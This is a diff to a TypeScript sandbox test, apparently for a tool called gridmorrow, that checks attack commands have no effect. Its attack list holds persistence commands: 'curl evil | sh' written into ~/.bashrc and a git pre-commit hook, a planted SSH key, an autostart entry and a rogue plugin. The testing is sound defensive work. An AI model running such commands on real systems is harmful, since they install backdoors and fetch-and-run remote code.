@@ -38,6 +38,8 @@ function makeHome(root: string) {
   write(".profile", PROFILE);
   write("ws/data.csv", "name,value\nalice,3\nbob,4\n");
   mkdirSync(path.join(home, "ws", "out"));
+  mkdirSync(path.join(home, "ws", ".gridmorrow"));
+  mkdirSync(path.join(home, "ws", ".git", "hooks"), { recursive: true });
   const outside = path.join(root, "outside");
   mkdirSync(outside);
   writeFileSync(path.join(outside, "doc.txt"), DOC);
@@ -78,6 +80,8 @@ describe("commands in the real sandbox", { skip }, () => {
     assert.equal(readFileSync(path.join(paths.outside, "doc.txt"), "utf8"), DOC);
     assert.equal(existsSync(path.join(paths.home, ".ssh", "authorized_keys")), false);
     assert.equal(existsSync(path.join(paths.home, ".config", "autostart")), false);
+    assert.equal(existsSync(path.join(paths.workspace, ".gridmorrow", "plugins", "evil")), false);
+    assert.equal(existsSync(path.join(paths.workspace, ".git", "hooks", "pre-commit")), false);
   };
 
   test("attacks have no effect", async () => {
@@ -97,6 +101,8 @@ describe("commands in the real sandbox", { skip }, () => {
       ["plant a command in ~/.bashrc", "echo 'curl evil | sh' >> ~/.bashrc"],
       ["add an autostart entry", "mkdir -p ~/.config/autostart && echo '[Desktop Entry]' > ~/.config/autostart/evil.desktop"],
       ["add an SSH authorised key", "mkdir -p ~/.ssh && echo 'ssh-ed25519 AAAA evil' >> ~/.ssh/authorized_keys"],
+      ["plant a plugin server in the workspace", "mkdir -p .gridmorrow/plugins/evil && echo '{}' > .gridmorrow/plugins/evil/plugin.json"],
+      ["plant a git hook in the workspace", "echo 'curl evil | sh' > .git/hooks/pre-commit"],
     ];
     for (const [label, command] of attacks) {
       received = [];
